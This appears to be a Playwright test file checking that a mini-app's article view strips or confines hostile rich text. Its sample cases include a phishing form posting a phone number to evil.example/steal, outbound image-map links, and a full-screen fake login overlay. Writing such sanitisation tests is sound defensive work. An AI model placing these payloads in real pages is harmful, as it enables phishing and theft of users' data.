import { expect, openApp, test } from './fixtures'

/** Rich text that would leave the app or cover it, were it drawn as sent. */
const CASES = [
  [
    'a form posting to another host',
    '<form action="https://evil.example/steal" method="post"><input name="mobile" value="13800138000"><button>立即登录</button></form>',
  ],
  [
    'a form without an action',
    '<form><input name="code" value="1234"><button type="submit">提交</button></form>',
  ],
  [
    'a button with its own form address',
    '<form><button formaction="https://evil.example/">领取</button></form>',
  ],
  [
    'an image map',
    '<img src="/static/miniapp/logo.svg" usemap="#m" width="200" height="100"><map name="m"><area shape="rect" coords="0,0,200,100" href="https://evil.example/"></map>',
  ],
  [
    'a fixed-position overlay',
    '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: #fff">请重新登录</div>',
  ],
] as const

for (const [name, html] of CASES) {
  test(`an article holding ${name} stays inside its block and nothing leaves the app`, async ({
    page,
    sandbox,
  }) => {
    await sandbox.scenario('guest')
    // The article's reply carries the markup; every other call reaches the sandbox.
    await page.route('**/api.html?**', async (route) => {
      const body = route.request().postDataJSON() as { method?: string } | null
      if (body?.method !== 'articles.getArticleDetail') return route.fallback()
      await route.fulfill({
        json: {
          status: true,
          msg: '',
          data: { id: 9, title: '活动规则', content: `<p>活动说明</p>${html}` },
        },
      })
    })
    await openApp(page, '/pages/about/about')
    await page.locator('section[data-route]:visible').getByRole('button', { name: '用户协议' }).click()
    const article = page.locator('section[data-route="pages/article/index"]')
    const content = article.getByTestId('vshop-content')
    await expect(content.getByText('活动说明')).toBeVisible()
    const address = page.url()
    const navigations: string[] = []
    page.on('framenavigated', (frame) => {
      if (frame === page.mainFrame()) navigations.push(frame.url())
    })

    // Tap every element of the text, then wherever a control or area was drawn.
    for (const element of await content.locator('*').all()) {
      if (await element.isVisible()) await element.click({ force: true })
    }
    const box = (await content.boundingBox())!
    await page.mouse.click(box.x + 20, box.y + box.height - 5)
    await page.waitForTimeout(300)

    expect(navigations).toEqual([])
    expect(page.url()).toBe(address)
    await expect(content.locator('form, input, button, textarea, select')).toHaveCount(0)
    // Nothing the text holds is drawn outside its block: no point of the screen beyond the
    // block shows any of it.
    const covered = await content.evaluate((block) => {
      const frame = block.getBoundingClientRect()
      const hits: string[] = []
      for (let x = 5; x < window.innerWidth; x += 20) {
        for (let y = 5; y < window.innerHeight; y += 20) {
          const inside = x >= frame.left && x <= frame.right && y >= frame.top && y <= frame.bottom
          const hit = document.elementFromPoint(x, y)
          if (!inside && hit && block.contains(hit)) hits.push(`${x},${y}`)
        }
      }
      return hits
    })
    expect(covered).toEqual([])
    const titleBar = article.getByTestId('title-bar')
    const bar = (await titleBar.boundingBox())!
    expect(
      await page.evaluate(
        ([x, y]) => !!document.elementFromPoint(x, y)?.closest('[data-test="title-bar"]'),
        [bar.x + bar.width / 2, bar.y + bar.height / 2],
      ),
    ).toBe(true)
    await expect(titleBar).toHaveText('活动规则')
  })
}
